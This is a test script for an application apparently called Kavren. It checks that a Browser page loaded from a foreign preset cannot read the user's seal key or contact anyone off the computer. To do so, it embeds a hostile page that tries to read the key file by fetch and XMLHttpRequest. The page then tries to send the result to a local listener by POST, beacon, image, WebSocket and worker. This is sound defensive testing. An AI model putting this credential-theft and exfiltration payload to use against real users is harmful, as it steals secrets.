// A Browser page from a file, in a preset made elsewhere, reads none of the
// user's files and reaches nothing off the computer. Its page tries the
// user's seal key (the key that opens every sealed secret) by fetch and
// XMLHttpRequest, then sends what it got to a listener (preset_pages.peers.sh)
// by POST, beacon, picture, WebSocket and a worker's fetch. Opened, the
// input is held (the card); allowed, the page runs (its own style sheet
// beside it paints it green once it is done, magenta had it read the key)
// and the listener has still heard nothing from it, while a page from the
// network (the http peer) posts to it as before; preset_pages.check.sh
// reads the listener's log again.
// peers: http
// time-limit: 180
var work = kvn.readFile("work-folder.txt");
var listener = "http://127.0.0.1:" + JSON.parse(kvn.readFile("test-peers.json")).listener;
var http = JSON.parse(kvn.readFile("peers.json")).http.url;
var key = work + "/home/.config/Kavren/seal.key";
function numberOf(k) { return show().inputs.filter(function (i) { return i.key === k; })[0].number; }
function pixel(k, point) { return kvn.viewPixels("Input " + numberOf(k), point || "960,540").split(",").map(Number); }
function heard() { return kvn.readFile("listener.log"); }

// The key exists: the web password is sealed with it.
kvn.updateSettings(JSON.stringify({web: {password: "pw-for-the-key"}}));
waitFor(function () { return kvn.fileExists(key); }, "the seal key", 10000);

var attempts =
    "var L = " + JSON.stringify(listener) + ";\n" +
    "async function attempt() {\n" +
    "  var read = '';\n" +
    "  for (var url of [" + JSON.stringify("file://" + key) + ", '../home/.config/Kavren/seal.key']) {\n" +
    "    try { read += await (await fetch(url)).text(); } catch (e) {}\n" +
    "    try { var x = new XMLHttpRequest(); x.open('GET', url, false); x.send(); read += x.responseText; } catch (e) {}\n" +
    "  }\n" +
    "  var said = read ? read.length + ':' + encodeURIComponent(read) : 'nothing';\n" +
    "  try { await fetch(L + '/post', {method: 'POST', mode: 'no-cors', body: said}); } catch (e) {}\n" +
    "  try { navigator.sendBeacon(L + '/beacon', said); } catch (e) {}\n" +
    "  new Image().src = L + '/picture?' + encodeURIComponent(said);\n" +
    "  try { new WebSocket(L.replace('http', 'ws') + '/socket?' + encodeURIComponent(said)); } catch (e) {}\n" +
    "  try { new Worker(URL.createObjectURL(new Blob([\"fetch('\" + L + \"/worker', {method: 'POST', mode: 'no-cors', " +
    "body: 'w'}); new WebSocket('\" + L.replace('http', 'ws') + \"/worker-socket');\"]))); } catch (e) {}\n" +
    "  setTimeout(function () { document.body.className = read ? 'read' : 'clean'; }, 1500);\n" +
    "}\n" +
    "attempt();\n";
expectTrue(kvn.writeFile("page/page.css", ".clean { background: #00C800 !important; } .read { background: #FF00FF !important; }"),
           "the page's style sheet");
expectTrue(kvn.writeFile("page/page.html", "<html><head><link rel='stylesheet' href='page.css'></head>" +
                         "<body style='margin: 0; background: #0000FF'><script>" + attempts + "</script></body></html>"),
           "the page");
expectTrue(kvn.writeFile("www/remote.html", "<html><body style='margin: 0; background: #0000FF'><script>" +
                         "fetch(" + JSON.stringify(listener + "/remote") + ", {method: 'POST', mode: 'no-cors', body: 'control'})" +
                         ".then(function () { document.body.style.background = '#00C800'; });</script></body></html>"),
           "the page from the network");
var browser = {width: 640, height: 360, css: ""};
var preset = {format: "Kavren-preset", version: "1.0.39", state: {inputs: [
    {key: "page", type: "Browser", title: "Page", state: "Running", source: {path: "file://" + work + "/page/page.html", browser: browser}},
    {key: "remote", type: "Browser", title: "Remote", state: "Running", source: {path: http + "remote.html", browser: browser}}]}};
expectTrue(kvn.writeFile("elsewhere.kavr", JSON.stringify(preset)), "the preset");

expectEqual(kvn.exec("OpenPreset", "", work + "/elsewhere.kavr"), "", "the preset opened");
expectEqual(show().presetName, "elsewhere", "open");
// Held: the card, while the page from the network runs and reaches the listener.
waitFor(function () { return nearHex(pixel("page", "200,600"), "8B0000", 40); }, "the held card on the page's input", 30000);
waitFor(function () { return heard().indexOf("/remote") >= 0; }, "the page from the network reaching the listener", 60000);
waitFor(function () { return nearHex(pixel("remote"), "00C800", 40); }, "the page from the network done", 20000);
expectTrue(heard().split("\n").every(function (l) { return l === "" || l.indexOf("/remote") >= 0; }),
           "nothing but the control while held: " + heard());

// Allowed here: the page runs, reads nothing, and reaches no one.
expectEqual(kvn.exec("AllowPresetProcesses"), "", "allowed from this computer");
waitFor(function () { var c = pixel("page"); return nearHex(c, "00C800", 40) || nearHex(c, "FF00FF", 40); },
        "the page from a file done (its own style sheet loaded)", 60000);
expectTrue(nearHex(pixel("page"), "00C800", 40), "it could not read the seal key: " + pixel("page"));
kvn.sleep(1000);  // nothing must come: what is in flight has a moment to land
expectTrue(heard().split("\n").every(function (l) { return l === "" || l.indexOf("/remote") >= 0; }),
           "nothing from the page from a file: " + heard());
"preset pages ok";
